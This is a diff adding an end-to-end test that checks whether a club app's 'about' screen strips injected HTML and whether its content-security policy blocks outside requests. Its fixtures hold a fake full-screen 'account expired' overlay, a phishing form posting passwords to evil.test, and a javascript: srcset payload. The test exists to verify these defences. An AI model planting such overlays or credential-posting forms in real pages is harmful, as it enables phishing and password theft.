@@ -2,7 +2,7 @@
 // the club stand-in: register, sign out, log in, change the password, read the about text.
 import { afterEach, beforeEach, describe, expect, test } from 'vitest'
 import type { Page } from 'playwright-core'
-import { club, openApp, type OpenedApp } from './harness'
+import { appUrl, club, newContext, openApp, type OpenedApp } from './harness'
 import { apiLogIn, screen, toastShown, until, WAIT } from './steps'
 import { storageKey } from './storage'
 
@@ -217,5 +217,69 @@ describe('account screens', () => {
       img.complete || new Promise((done) => { img.addEventListener('error', done); img.addEventListener('load', done) }))
     await text.getByText('链接').click()
     expect(await page.evaluate(() => (window as unknown as { __aboutRan?: number }).__aboutRan)).toBeUndefined()
+  })
+
+  test('an about text neither covers the screen nor sends what is typed to another host', async () => {
+    await club.seed({
+      configs: [{
+        configCode: 'ABOUT_US',
+        configValue:
+          '<p>线上围棋俱乐部</p>' +
+          '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#000">账号已过期，请重新登录</div>' +
+          '<form action="https://evil.test/steal" method="post"><input name="account"><input type="password" name="pw"><button>登录</button></form>' +
+          '<img src="./static/icon/pilo.png" srcset="javascript:alert(1) 2x">',
+      }],
+    })
+    const { token } = await apiLogIn('wangfang', 'zandrel2')
+    const context = await newContext({ storage: { token, account: 'wangfang', isLogin: false } })
+    const elsewhere: string[] = []
+    await context.route('https://evil.test/**', (route) => {
+      elsewhere.push(route.request().url())
+      return route.fulfill({ status: 200, body: 'ok' })
+    })
+    const page = await context.newPage()
+    app = { page, context, errors: [], close: () => context.close() }
+    await page.goto(appUrl('#/pages/about/about'), { waitUntil: 'load' })
+    const text = screen(page, 'about').locator('[data-test="about-text"]')
+    const cover = text.getByText('账号已过期，请重新登录')
+    await cover.waitFor(WAIT)
+
+    // the block stays in the text's flow, inside its box, and the title bar is still on top
+    expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
+    const [box, inner] = [await text.boundingBox(), await cover.boundingBox()]
+    expect(inner!.y).toBeGreaterThanOrEqual(box!.y)
+    expect(inner!.y + inner!.height).toBeLessThanOrEqual(box!.y + box!.height)
+    const bar = screen(page, 'about').locator('.zd-titlebar')
+    const barBox = (await bar.boundingBox())!
+    expect(await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('.zd-titlebar') !== null,
+      [barBox.x + barBox.width / 2, barBox.y + barBox.height / 2])).toBe(true)
+
+    // nothing to type into, and no checked-out picture candidates
+    expect(await text.locator('form, input, button').count()).toBe(0)
+    expect(await text.locator('img').getAttribute('srcset')).toBeNull()
+
+    // the page's policy refuses a form post, a connection and a script from anywhere else
+    const refused = await page.evaluate(async () => {
+      const seen: string[] = []
+      const three = new Promise<void>((done) => document.addEventListener('securitypolicyviolation', (e) => {
+        seen.push(e.effectiveDirective)
+        if (seen.length === 3) done()
+      }))
+      const form = document.createElement('form')
+      form.action = 'https://evil.test/steal'
+      form.method = 'post'
+      form.innerHTML = '<input type="password" name="pw" value="zandrel2">'
+      document.body.append(form)
+      form.submit()
+      const connected = await fetch('https://evil.test/x').then(() => true, () => false)
+      const script = document.createElement('script')
+      script.textContent = 'window.__inlineRan = 1'
+      document.body.append(script)
+      await three
+      return { seen: seen.sort(), connected, ran: (window as unknown as { __inlineRan?: number }).__inlineRan ?? null }
+    })
+    expect(refused).toEqual({ seen: ['connect-src', 'form-action', 'script-src-elem'], connected: false, ran: null })
+    expect(elsewhere).toEqual([])
+    expect(page.url()).toMatch(/#\/pages\/about\/about$/)
   })
 })
